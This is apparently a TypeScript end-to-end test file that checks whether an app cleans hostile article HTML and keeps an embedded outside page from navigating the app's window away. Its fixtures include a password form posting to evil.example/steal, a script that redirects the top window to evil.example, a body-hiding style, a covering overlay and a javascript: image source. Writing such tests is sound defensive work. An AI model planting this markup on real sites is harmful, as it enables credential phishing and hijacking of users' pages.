// Outside content meets the app: an article that tries to restyle, cover, post or navigate, and a
// web page that tries to take over the app's window. Both run under the served security policy.
import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import type { Page } from 'playwright-core';
import { journey, openConsented, useWorld } from './support';

const world = useWorld();
let outside: Server;
let outsideOrigin = '';

// a third party's page: on load it tries to send the app's own window elsewhere
const HOSTILE = `<!doctype html><meta charset="utf-8"><title>外站</title><p id="p">外站页面</p>
<script>try { window.top.location.href = 'https://evil.example/'; } catch (e) {} document.getElementById('p').textContent = 'tried';</script>`;

beforeAll(async () => {
  outside = createServer((_req, res) => {
    res.writeHead(200, { 'content-type': 'text/html; charset=utf-8' });
    res.end(HOSTILE);
  });
  await new Promise<void>((resolve) => outside.listen(0, '127.0.0.1', resolve));
  outsideOrigin = `http://127.0.0.1:${(outside.address() as AddressInfo).port}`;
});
afterAll(async () => {
  await new Promise((resolve) => outside.close(resolve));
});

/**
 * Waits for the text box, not for the text in it; a caller that inspects the content has to wait
 * for a piece of it first.
 */
async function openArticle(page: Page, id: number): Promise<void> {
  await page.evaluate((id) => {
    const host = (window as unknown as { __host: { openWin(o: unknown): void } }).__host;
    host.openWin({ name: 'article', page: 'system-message-detail', params: { id, top_height: 45 }, bar: { title: '文章' } });
  }, id);
  await page.locator('[data-win="article"] [data-test="rich-text"]').waitFor();
}

describe('outside content', () => {
  it('an article with style, form, fixed overlay and an outside link renders harmlessly; its link opens a web window', async () => {
    const id = 901;
    // Written straight to the table, so the markup reaches the app exactly as typed here, whatever
    // an editing route would make of it. The in_list column gets 0.
    world.app.tesvari.db.prepare('INSERT INTO articles (id, title, content, in_list, created_at) VALUES (?, ?, ?, 0, ?)').run(
      id,
      '测试文章',
      `<style>body{display:none}</style>
         <form action="https://evil.example/steal" method="post"><input name="pwd"><button>提交</button></form>
         <div class="van-overlay" style="position:fixed;inset:0;z-index:9999">遮罩</div>
         <p>正文内容</p><a href="https://example.org/read" target="_top">外部链接</a>
         <img src="javascript:alert(1)"><iframe src="https://evil.example/"></iframe>`,
      Date.now(),
    );
    const ctx = await world.context();
    const page = await ctx.newPage();
    await journey(page, 'article-harmless', async () => {
      await openConsented(page, world.origin);
      await openArticle(page, id);
      const body = page.locator('[data-win="article"] [data-test="rich-text"]');
      // Needed before counting: a box that is still empty would also give zero styles and zero
      // forms.
      await body.getByText('正文内容').waitFor();
      // Gathers everything in one call, so all values describe the same moment. form also counts
      // fields, buttons and frames, and styled counts elements that kept a style, class or target.
      const found = await body.evaluate((el) => ({
        style: el.querySelectorAll('style').length,
        form: el.querySelectorAll('form, input, button, iframe').length,
        styled: el.querySelectorAll('[style], [class], [target]').length,
        imgs: [...el.querySelectorAll('img')].map((i) => i.getAttribute('src')),
        bodyShown: getComputedStyle(document.body).display !== 'none',
      }));
      // imgs is [null], not []: the image element itself stays but has lost its src. bodyShown
      // would be false if the article's display:none rule had reached the app's own page.
      expect(found).toEqual({ style: 0, form: 0, styled: 0, imgs: [null], bodyShown: true });

      await body.getByText('外部链接').click();
      const frame = page.locator('iframe.sh-web');
      await frame.waitFor();
      // Just the attribute is compared, so the test does not depend on the outside page loading.
      expect(await frame.getAttribute('src')).toBe('https://example.org/read');
      // The link asked for target _top; an unchanged address shows that the click did not replace
      // the app.
      expect(page.url()).toBe(`${world.origin}/`);
      // the article is still there under the web window
      expect(await page.locator('[data-win="article"]').count()).toBe(1);
    });
  });

  it('a web window cannot navigate the app away', async () => {
    const ctx = await world.context();
    const page = await ctx.newPage();
    await journey(page, 'web-window-sandbox', async () => {
      await openConsented(page, world.origin);
      await page.evaluate((url) => {
        const host = (window as unknown as { __host: { openWin(o: unknown): void } }).__host;
        host.openWin({ name: url, page: 'web', url, params: { url }, bar: { title: '外站' } });
      }, `${outsideOrigin}/page`);
      const navigated: string[] = [];
      // framenavigated fires for child frames too, such as the web window itself; the comparison
      // lets through nothing but the main frame.
      page.on('framenavigated', (f) => f === page.mainFrame() && navigated.push(f.url()));
      const frame = page.frameLocator('iframe.sh-web');
      // The page sets this text after its attempt, even when the attempt throws. Seeing it proves
      // that the script ran, without which an empty list below would mean nothing.
      await frame.locator('#p', { hasText: 'tried' }).waitFor();
      // a navigation of the app's window would have started by now
      await page.waitForTimeout(300);
      expect(navigated).toEqual([]);
      // Looks at the cause as well as the effect: the sandbox must not grant the permission, in
      // whichever variant starting with this name.
      expect(await page.locator('iframe.sh-web').getAttribute('sandbox')).not.toContain('allow-top-navigation');
      expect(page.url()).toBe(`${world.origin}/`);
      // the app under the web window is still there
      await page.locator('[data-test="tabbar"]').waitFor({ state: 'attached' });
    });
  });
});
